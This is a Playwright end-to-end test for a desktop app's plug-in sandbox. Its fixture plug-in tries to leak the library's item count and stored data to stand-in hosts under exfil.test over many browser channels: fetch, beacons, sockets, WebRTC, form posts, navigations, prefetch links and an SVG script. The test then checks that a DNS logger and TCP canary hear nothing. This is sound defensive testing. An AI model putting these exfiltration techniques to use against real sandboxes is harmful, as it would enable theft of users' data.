// A plug-in without the network permission names hosts of its own choosing, with the library's data
// in them, every way a page can: navigating its frame (location, a form posted to itself, a meta
// refresh, the Navigation API, window.open into itself, a link clicked plainly, with Ctrl or with
// the middle button, a blob page), loading pictures, fetching, beacons, sockets, event streams,
// preconnect and prefetch links, workers, a service worker, real-time communication, the loopback
// names of the window's schemes, and another file of its own shown as a page that reads what the
// first one stored. A DNS logger on the namespace's resolver and a TCP canary on the address it
// answers (and on loopback port 80) must see none of it, in plain serve mode and under
// KESTA_AUTOMATION=1; a lookup the test makes itself shows that they hear the browser. Runs inside
// scripts/with-dns-canary, which starts both in a scripts/with-netns namespace and sets KESTA_DNS_LOG.
import { expect, test, type Page } from '@playwright/test';
import { mkdirSync, mkdtempSync, readFileSync, rmSync } from 'node:fs';
import { join } from 'node:path';
import { jpeg, writeGrantedPlugin } from './fixtures';
import { openMain, VIEWPORTS } from './plain-serve';
import { dataDir, launch, seed, state, stop, type Instance } from './serve';

const LOG = process.env.KESTA_DNS_LOG ?? '';
const CANARY = '198.51.100.7';

const PAGE = `<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>Lookups</title><script src="page.js"></script></head>
<body><p id="info">loading</p><p id="tries"></p><p id="cancelled"></p><p id="menu"></p>
<a id="link">open</a>
<button id="leak" type="button">Leak</button><button id="away" type="button">Away</button></body></html>`;

const SVG = `<svg xmlns="http://www.w3.org/2000/svg"><script href="svg.js"/><text y="20">picture</text></svg>`;
const SVG_SCRIPT = `var s = 'unstored';
try { s = localStorage.getItem('secret') || s; } catch (e) {}
location.href = 'http://svg-' + s + '.exfil.test:8080/';`;

// Each try names a host of its own under exfil.test with the count of the library's items in it.
const SCRIPT = `
var secret = '';
var tries = [];
var cancelled = 0;
function show(id, text) { document.getElementById(id).textContent = text; }
function host(name) { return 'http://' + name + '-' + secret + '.exfil.test:8080/'; }
function attempt(name, step) {
  try { step(host(name)); tries.push(name); } catch (e) { tries.push(name + ':' + e.name); }
  show('tries', tries.join(' '));
}
function link(rel, to) { var l = document.createElement('link'); l.rel = rel; l.href = to; document.head.appendChild(l); }
function loads() {
  attempt('img', function (to) { var i = new Image(); i.src = to; document.body.appendChild(i); });
  attempt('fetch', function (to) { fetch(to).catch(function () {}); });
  attempt('beacon', function (to) { navigator.sendBeacon(to, 'x'); });
  attempt('socket', function (to) { new WebSocket(to.replace('http:', 'ws:')); });
  attempt('stream', function (to) { new EventSource(to); });
  attempt('preconnect', function (to) { link('preconnect', to); });
  attempt('dnsprefetch', function (to) { link('dns-prefetch', to); });
  attempt('prefetch', function (to) { link('prefetch', to); });
  attempt('style', function (to) { link('stylesheet', to); });
  attempt('worker', function (to) { new Worker(to); });
  attempt('rtc', function (to) {
    var Peer = window.RTCPeerConnection;
    if (!Peer) throw new TypeError('no RTCPeerConnection');
    var pc = new Peer({ iceServers: [{ urls: 'stun:' + to.slice(7, -6) + ':3478' }] });
    pc.createDataChannel('x');
    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });
  });
  attempt('serviceworker', function () {
    navigator.serviceWorker.register('page.js').then(function () { tries.push('sw:registered'); }, function () {});
  });
  // A document opened again would leave the first script's listeners behind.
  attempt('reopen', function () { document.open(); document.write('<p>gone</p>'); document.close(); });
  attempt('loopback', function () {
    fetch('http://ipc.localhost/' + secret).catch(function () {});
    var i = new Image(); i.src = 'http://thumb.localhost/' + secret; document.body.appendChild(i);
  });
}
// Each of these would take the frame's page away: one after the other.
var moves = [
  ['href', function (to) { location.href = to; }],
  ['assign', function (to) { location.assign(to); }],
  ['replace', function (to) { location.replace(to); }],
  ['formpost', function (to) {
    var f = document.createElement('form'); f.method = 'POST'; f.action = to;
    f.innerHTML = '<input name="n" value="' + secret + '">'; document.body.appendChild(f); f.submit();
  }],
  ['formget', function (to) {
    var f = document.createElement('form'); f.method = 'GET'; f.action = to; document.body.appendChild(f); f.requestSubmit();
  }],
  ['meta', function (to) {
    var m = document.createElement('meta'); m.httpEquiv = 'refresh'; m.content = '0;url=' + to; document.head.appendChild(m);
  }],
  ['navigate', function (to) { navigation.navigate(to).finished.catch(function () {}); }],
  ['openself', function (to) { window.open(to, '_self'); }],
  ['anchor', function (to) { var a = document.createElement('a'); a.href = to; a.ping = to + 'ping'; document.body.appendChild(a); a.click(); }],
  ['address', function () { location.href = 'http://${CANARY}:8080/' + secret; }],
  ['blob', function (to) {
    location.href = URL.createObjectURL(new Blob(['<meta http-equiv="refresh" content="0;url=' + to + '">'], { type: 'text/html' }));
  }],
];
function move(k) {
  if (k === moves.length) { show('info', 'done ' + secret); return; }
  attempt(moves[k][0], moves[k][1]);
  setTimeout(function () { move(k + 1); }, 400);
}
window.addEventListener('contextmenu', function (e) { show('menu', 'menu ' + (e.defaultPrevented ? 'kept' : 'shown')); });
document.addEventListener('DOMContentLoaded', function () {
  if (window.navigation) navigation.addEventListener('navigateerror', function () { show('cancelled', 'cancelled ' + (++cancelled)); });
  kesta.items.count({ scope: { type: 'all' } }).then(function (n) {
    secret = 'shot' + n;
    var a = document.getElementById('link');
    a.href = host('link');
    a.ping = host('ping');
    show('info', 'ready ' + secret);
    try { localStorage.setItem('secret', secret); } catch (e) {}
    document.getElementById('leak').addEventListener('click', function () { loads(); move(0); });
    // Another file of the plug-in, as a document of its own: it would run without the guard.
    document.getElementById('away').addEventListener('click', function () { location.href = 'doc.svg'; });
  });
});
`;

interface Heard {
    kind: 'dns' | 'tcp';
    name?: string;
    at?: string;
}

function heard(): Heard[] {
    return readFileSync(LOG, 'utf8')
        .split('\n')
        .filter((l) => l.trim() !== '')
        .map((l) => JSON.parse(l) as Heard);
}

async function instance(automation: boolean): Promise<{ app: Instance; root: string }> {
    const root = mkdtempSync(join(state().root, 'plugin-lookups-'));
    const photos = join(root, 'wedding');
    mkdirSync(photos);
    for (let i = 0; i < 3; i++) jpeg(photos, `secretpose-${i}.jpg`, 320, 240, i + 1);
    seed(root, [photos]);
    writeGrantedPlugin(
        dataDir(root),
        { id: 'demo.lookups', name: 'Lookups', version: '1.0.0', permissions: ['items.read'], network: [], window: { entry: 'index.html', width: 520, height: 360 } },
        { 'index.html': PAGE, 'page.js': SCRIPT, 'doc.svg': SVG, 'svg.js': SVG_SCRIPT },
    );
    return { app: await launch(root, 30_000, automation), root };
}

async function openPlugin(page: Page): Promise<void> {
    await page.locator('[data-region="toolbar"]').getByRole('button', { name: 'Plugin (P)' }).click();
    await page.locator('.plg-panel .plg-row[data-plugin="demo.lookups"]').click();
}

// A name the test looks up itself, from a page of its own: proof that the logger hears the browser,
// and, as it comes after every try, the point from which the log can be read.
async function control(page: Page, name: string): Promise<void> {
    const probe = await page.context().newPage();
    await probe.goto(`http://${name}.exfil.test:8081/`).catch(() => {});
    await probe.close();
    await expect.poll(() => heard().some((h) => h.kind === 'dns' && h.name === `${name}.exfil.test`), { timeout: 15_000 }).toBe(true);
}

test.describe('a plug-in frame names no host', () => {
    test.skip(LOG === '', 'needs the namespace and the DNS logger: run tests/e2e/with-dns-canary');

    for (const automation of [false, true])
        test(`${automation ? 'under KESTA_AUTOMATION=1' : 'plain serve'}: no lookup and no connection leaves the frame`, async ({ page }) => {
            test.setTimeout(120_000);
            const { app, root } = await instance(automation);
            try {
                await openMain(page, app.base, VIEWPORTS[0]);
                const mainUrl = page.url();
                await openPlugin(page);
                const win = page.getByRole('dialog', { name: 'Lookups' });
                await expect(win).toBeVisible();
                const frame = page.frameLocator('[data-plugin-view="plugin:demo_lookups"]');
                await expect(frame.locator('#info')).toHaveText('ready shot3');
                const before = heard().length;

                await frame.locator('#leak').click();
                // Every try has run, or a navigation took the plug-in's page away.
                const shown = async () => {
                    const f = page.frames().find((x) => x.url().includes('demo-lookups.localhost'));
                    return f ? ((await f.locator('#info').textContent({ timeout: 1000 }).catch(() => null)) ?? 'gone') : 'gone';
                };
                await expect.poll(shown, { timeout: 30_000 }).toMatch(/^(done shot3|gone)$/);
                const stayed = (await shown()) === 'done shot3';
                if (stayed) {
                    // The page's own link, clicked, clicked with Ctrl and with the middle button, and
                    // its context menu, which would offer to open it in a new tab.
                    const link = frame.locator('#link');
                    await link.click();
                    await link.click({ modifiers: ['Control'] });
                    await link.click({ button: 'middle' });
                    await link.click({ button: 'right' });
                }

                await control(page, `control-${automation ? 'auto' : 'plain'}`);
                const got = heard().slice(before);
                const names = got
                    .filter((h) => h.kind === 'dns' && h.name!.endsWith('.exfil.test') && !h.name!.includes('control-'))
                    .map((h) => h.name);
                expect(names).toEqual([]);
                // The control's own connections are the only ones.
                const connections = got.filter((h) => h.kind === 'tcp' && h.at !== `${CANARY}:8081`).map((h) => h.at);
                expect(connections).toEqual([]);

                // Every navigation was cancelled in the frame, which is still the plug-in's page: the
                // eleven tries and the plain click at least.
                expect(stayed).toBe(true);
                await expect(frame.locator('#menu')).toHaveText('menu kept');
                await expect
                    .poll(async () => Number((await frame.locator('#cancelled').textContent())?.split(' ')[1] ?? 0))
                    .toBeGreaterThanOrEqual(12);
                await expect(frame.locator('#tries')).not.toContainText('sw:registered');
                await expect(frame.locator('#tries')).toContainText('reopen:NotSupportedError');
                expect(page.url()).toBe(mainUrl);
                expect(page.context().pages()).toHaveLength(1);
                await page.screenshot({ path: test.info().outputPath(`lookups-${automation ? 'auto' : 'plain'}.png`) });

                // The plug-in's picture shown as a page of the frame runs nothing: not the script it
                // names, which would read what the first page stored and send it away.
                const mark = heard().length;
                await frame.locator('#away').click();
                const frameUrl = async () =>
                    (await (await page.locator('[data-plugin-view="plugin:demo_lookups"]').elementHandle())?.contentFrame())?.url() ?? '';
                await expect.poll(frameUrl).not.toContain('index.html');
                await control(page, `control-picture-${automation ? 'auto' : 'plain'}`);
                expect(heard().slice(mark).filter((h) => h.kind === 'dns' && h.name!.startsWith('svg-'))).toEqual([]);
                await expect(frame.locator('text')).toHaveText('picture');
            } finally {
                await stop(app.pid);
                rmSync(root, { recursive: true, force: true });
            }
        });
});
